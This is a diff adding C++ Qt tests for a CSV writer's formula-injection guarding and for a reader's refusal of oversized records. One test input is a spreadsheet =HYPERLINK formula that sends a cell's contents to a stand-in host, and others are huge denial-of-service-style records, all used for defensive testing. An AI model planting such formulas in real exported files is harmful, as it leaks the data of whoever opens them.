@@ -1,4 +1,5 @@
 #include "exchange/CsvReader.h"
+#include "exchange/Writers.h"
 
 #include "TextTables.h"
 
@@ -6,6 +7,8 @@
 #include <QStringDecoder>
 #include <QStringEncoder>
 #include <QTest>
+
+#include <limits>
 
 using namespace bv::exchange;
 using bv::test::texts;
@@ -20,6 +23,10 @@ private slots:
     void readsRecords_data();
     void readsRecords();
     void chosenEncodingWins();
+    void writtenCellsAreGuardedAndReadBack_data();
+    void writtenCellsAreGuardedAndReadBack();
+    void refusesRecordsBeyondItsLimits_data();
+    void refusesRecordsBeyondItsLimits();
 };
 
 namespace {
@@ -180,6 +187,109 @@ void TestCsvReader::chosenEncodingWins() {
     QCOMPARE(row.values, QStringList{QStringLiteral("a;b")});
     QVERIFY(reader.next(row));
     QCOMPARE(row.values, QStringList{QStringLiteral("JosÃ©;x")});
+}
+
+void TestCsvReader::writtenCellsAreGuardedAndReadBack_data() {
+    QTest::addColumn<QString>("text");
+    QTest::addColumn<QString>("written"); // the cell as the file holds it
+    QTest::newRow("a formula") << "=1+1"
+                               << "\"'=1+1\"";
+    QTest::newRow("a formula that calls out") << "=HYPERLINK(\"http://x/?\"&B2,\"click\")"
+                                              << "\"'=HYPERLINK(\"\"http://x/?\"\"&B2,\"\"click\"\")\"";
+    QTest::newRow("a phone number with its plus") << "+49 30 1234"
+                                                  << "\"'+49 30 1234\"";
+    QTest::newRow("a negative number") << "-5"
+                                       << "\"'-5\"";
+    QTest::newRow("a minus alone") << "-"
+                                   << "\"'-\"";
+    QTest::newRow("an at sign") << "@SUM(A1:A9)"
+                                << "\"'@SUM(A1:A9)\"";
+    QTest::newRow("a tab first") << "\t=1"
+                                 << "\"'\t=1\"";
+    QTest::newRow("a carriage return first") << "\r=1"
+                                             << "\"'\r=1\"";
+    QTest::newRow("a quote before a formula") << "'=1+1"
+                                              << "\"''=1+1\"";
+    QTest::newRow("quotes before a plus") << "''+49"
+                                          << "\"'''+49\"";
+    QTest::newRow("a quote before text") << "'quoted"
+                                         << "'quoted";
+    QTest::newRow("a quote alone") << "'"
+                                   << "'";
+    QTest::newRow("two quotes alone") << "''"
+                                      << "''";
+    QTest::newRow("a sign inside the text") << "Smith-Jones = partner"
+                                            << "Smith-Jones = partner";
+    QTest::newRow("a blank before a formula") << " =1"
+                                              << "\" =1\"";
+    QTest::newRow("empty") << ""
+                           << "";
+}
+
+void TestCsvReader::writtenCellsAreGuardedAndReadBack() {
+    QFETCH(QString, text);
+    QFETCH(QString, written);
+    QByteArray file;
+    QBuffer out(&file);
+    QVERIFY(out.open(QIODevice::WriteOnly));
+    CsvWriter(&out).writeRow({text, QStringLiteral("end")});
+    out.close();
+    QCOMPARE(file, QByteArray("\xEF\xBB\xBF" + written.toUtf8() + ",end\r\n"));
+
+    QBuffer in(&file);
+    QVERIFY(in.open(QIODevice::ReadOnly));
+    CsvReader reader(&in, CsvOptions{Encoding::Detect, QLatin1Char(',')});
+    SourceRow row;
+    QVERIFY(reader.next(row));
+    QCOMPARE(row.values, (QStringList{text, QStringLiteral("end")}));
+    QVERIFY(!reader.next(row));
+}
+
+void TestCsvReader::refusesRecordsBeyondItsLimits_data() {
+    QTest::addColumn<QByteArray>("file");
+    QTest::addColumn<int>("records");     // read before the refusal
+    QTest::addColumn<QString>("refusal"); // its start, or empty where the file is read whole
+    QTest::addColumn<qint64>("readAtMost");
+
+    const auto fields = [](int n) -> QByteArray { return QByteArray("c,").repeated(n - 1) + "c\r\n"; };
+    const QByteArray header("First Name,Last Name\r\n");
+    const QString columns = QStringLiteral("The record on line %1 has more than 1,000 columns");
+    const QString length = QStringLiteral("The record that starts on line %1 is longer than 4,000,000 characters");
+    const qint64 all = std::numeric_limits<qint64>::max();
+    QTest::newRow("1,000 columns") << fields(1000) << 1 << QString() << all;
+    QTest::newRow("100,000 columns") << fields(100000) << 0 << columns.arg(1) << qint64(64 * 1024);
+    QTest::newRow("a record of 1,001 values after good ones") << header + "Ann,Lee\r\n" + fields(1001) + "Bo,Ek\r\n"
+                                                              << 2 << columns.arg(3) << qint64(64 * 1024);
+    QTest::newRow("two lines of commas") << QByteArray(3'000'000, ',') + "\r\n" + QByteArray(3'000'000, ',') << 0
+                                         << columns.arg(1) << qint64(64 * 1024);
+    QTest::newRow("a value of 3,999,000 characters") << header + "Ann," + QByteArray(3'999'000, 'x') + "\r\n"
+                                                     << 2 << QString() << all;
+    QTest::newRow("a value of 4,000,001 characters") << header + "Ann," + QByteArray(4'000'001, 'x') + "\r\nBo,Ek\r\n"
+                                                     << 1 << length.arg(2) << qint64(9'000'000);
+    QTest::newRow("a quote left open") << header + "Ann,\"" + QByteArray(20'000'000, 'x') << 1 << length.arg(2)
+                                       << qint64(9'000'000);
+}
+
+void TestCsvReader::refusesRecordsBeyondItsLimits() {
+    QFETCH(QByteArray, file);
+    QFETCH(int, records);
+    QFETCH(QString, refusal);
+    QFETCH(qint64, readAtMost);
+    QBuffer buffer(&file);
+    QVERIFY(buffer.open(QIODevice::ReadOnly));
+    CsvReader reader(&buffer);
+    int read = 0;
+    SourceRow row;
+    while (reader.next(row)) {
+        QVERIFY2(row.problem.isEmpty(), qPrintable(row.problem));
+        ++read;
+    }
+    QCOMPARE(read, records);
+    QVERIFY2(reader.refusal().startsWith(refusal) && reader.refusal().isEmpty() == refusal.isEmpty(),
+             qPrintable(reader.refusal()));
+    QVERIFY(!reader.next(row));
+    // Reading stops at the record refused: the rest of the file is not read.
+    QVERIFY2(reader.bytesRead() <= readAtMost, qPrintable(QString::number(reader.bytesRead())));
 }
 
 QTEST_GUILESS_MAIN(TestCsvReader)
